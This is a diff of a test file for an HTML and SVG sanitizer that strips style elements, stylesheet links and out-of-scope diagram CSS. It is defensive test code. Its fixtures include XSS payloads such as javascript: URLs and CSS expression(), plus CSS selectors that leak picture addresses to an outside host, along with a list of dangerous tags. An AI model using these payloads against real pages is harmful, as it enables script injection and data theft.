@@ -1,6 +1,6 @@
 import { describe, expect, it } from 'vitest';
 import katex from 'katex';
-import { isOwnImageSrc, isUnsafeCss, sanitizeFragment, sanitizeHtml } from './sanitize';
+import { isOwnImageSrc, isUnsafeCss, sanitizeFragment, sanitizeHtml, sanitizeSvgFragment, scopedDrawingCss } from './sanitize';
 import { renderMarkdown } from '../worker/markdown';
 import { renderCodeLines } from '../worker/code';
 import { parseCsv, renderCsvTable } from '../worker/csv';
@@ -19,14 +19,13 @@ function hazards(html: string): string[] {
   const found: string[] = [];
   for (const el of box.querySelectorAll('*')) {
     const tag = el.localName;
-    if (['script', 'iframe', 'frame', 'frameset', 'object', 'embed', 'base', 'meta', 'link'].includes(tag)) found.push(tag);
+    if (['script', 'iframe', 'frame', 'frameset', 'object', 'embed', 'base', 'meta', 'link', 'style'].includes(tag)) found.push(tag);
     for (const attr of el.attributes) {
       const value = attr.value.replace(/[\s\u0000-\u001f]/g, '').toLowerCase();
       if (attr.name.startsWith('on')) found.push(`${tag}@${attr.name}`);
       if (/(?:java|vb)script:/.test(value)) found.push(`${tag}@${attr.name}=${attr.value}`);
       if (attr.name === 'style' && isUnsafeCss(attr.value)) found.push(`${tag}@style`);
     }
-    if (tag === 'style' && isUnsafeCss(el.textContent ?? '')) found.push('style element');
   }
   return found;
 }
@@ -42,7 +41,11 @@ describe('sanitizeHtml makes hostile HTML inert', () => {
     ['style url(javascript:)', '<p style="background:url(javascript:alert(1))">s</p>', '<p>s</p>'],
     ['style with an escaped javascript url', '<p style="background:url(java\\73 cript:alert(1))">s</p>', '<p>s</p>'],
     ['style expression()', '<p style="width:expression(alert(1))">s</p>', '<p>s</p>'],
-    ['style element with a javascript url', '<style>p{background:url(javascript:alert(1))}</style><p>x</p>', '<style></style><p>x</p>'],
+    ['style element with a javascript url', '<style>p{background:url(javascript:alert(1))}</style><p>x</p>', '<p>x</p>'],
+    ['style element restyling the application', '<style>.toolbar{display:none}</style><div class="box">x</div>', '<div class="box">x</div>'],
+    ['style element reading picture addresses', '<style>img[src^="http://127.0.0.1:4711/a"]{background:url(https://example.com/a)}</style><img src="a.png">', '<img src="a.png">'],
+    ['style element inside SVG', '<svg><style>.tabbar{visibility:hidden}</style><rect width="1"></rect></svg>', '<svg><rect width="1"></rect></svg>'],
+    ['stylesheet link', '<link rel="stylesheet" href="https://example.com/a.css"><p>k</p>', '<p>k</p>'],
     ['form action', '<form action="javascript:alert(1)"><button>go</button></form>', '<form><button>go</button></form>'],
     ['svg xlink:href', '<svg><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>', '<svg><a><text>x</text></a></svg>'],
     ['svg animate setting an href', '<svg><animate attributeName="href" values="javascript:alert(1)"></animate></svg>', '<svg></svg>'],
@@ -85,7 +88,7 @@ describe('sanitizeHtml keeps what rendering needs', () => {
     ['external link', '<a href="https://example.com" target="_blank" rel="noreferrer noopener">w</a>'],
     ['heading ids, even ones the document has as properties', '<h2 id="title" tabindex="-1">T</h2><h3 id="links" tabindex="-1">L</h3><h1 id="安装" tabindex="-1">安装</h1><h4 id="" tabindex="-1">!!!</h4>'],
     ['data attributes', '<pre data-diagram="1"><code class="language-mermaid">graph TD;</code></pre><div class="code-line" data-line="3">x</div>'],
-    ['harmless style element', '<style>.box{color:red}</style><div class="box">x</div>'],
+    ['inline styles', '<p style="color: red; position: fixed; left: 0px;">x</p>'],
     ['footnotes', renderMarkdown('a[^1]\n\n[^1]: note', '/', '')],
   ])('%s survives unchanged', (_name, html) => {
     expect(sanitizeHtml(html)).toBe(reparsed(html));
@@ -145,5 +148,31 @@ describe('isUnsafeCss', () => {
     ['-moz-binding: url(x.xml#y)', true],
   ])('%j -> %s', (css, unsafe) => {
     expect(isUnsafeCss(css)).toBe(unsafe);
+  });
+});
+
+describe("a drawn diagram keeps its own style sheet and nothing that reaches beyond it", () => {
+  const id = 'tovrin-diagram-7';
+  it.each([
+    ['a rule inside the drawing stays', `#${id} .node rect{fill:#ECECFF;}`, true],
+    ['the drawing itself may be styled', `#${id}{font-size:16px;}`, true],
+    ['a list of selectors inside it stays', `#${id} .a, #${id} .b{stroke:red;}`, true],
+    ['a rule for the page goes', `.toolbar{display:none;}`, false],
+    ['one selector outside spoils the rule', `#${id} .a, body{color:red;}`, false],
+    ['a look-alike id goes', `#${id}0 .a{color:red;}`, false],
+    ['a sibling combinator steps out of it', `#${id} ~ div{display:none;}`, false],
+    ['an address goes', `#${id} .a{background:url(http://127.0.0.1/leak);}`, false],
+    ['an import goes', `@import url(x.css);`, false],
+  ])('%s', (_name, css, kept) => {
+    const fragment = sanitizeSvgFragment(`<svg xmlns="http://www.w3.org/2000/svg" id="${id}"><style>${css}</style><g class="node"><rect/></g></svg>`);
+    const style = fragment.querySelector('style');
+    expect(style !== null && style.textContent !== '').toBe(kept);
+  });
+
+  it('keeps the kept rules and drops the rest of one sheet', () => {
+    const css = scopedDrawingCss(`#${id} .a{fill:red;} .page{color:red;} #${id} .b{fill:blue;}`, id);
+    expect(css).toContain('.a');
+    expect(css).toContain('.b');
+    expect(css).not.toContain('.page');
   });
 });
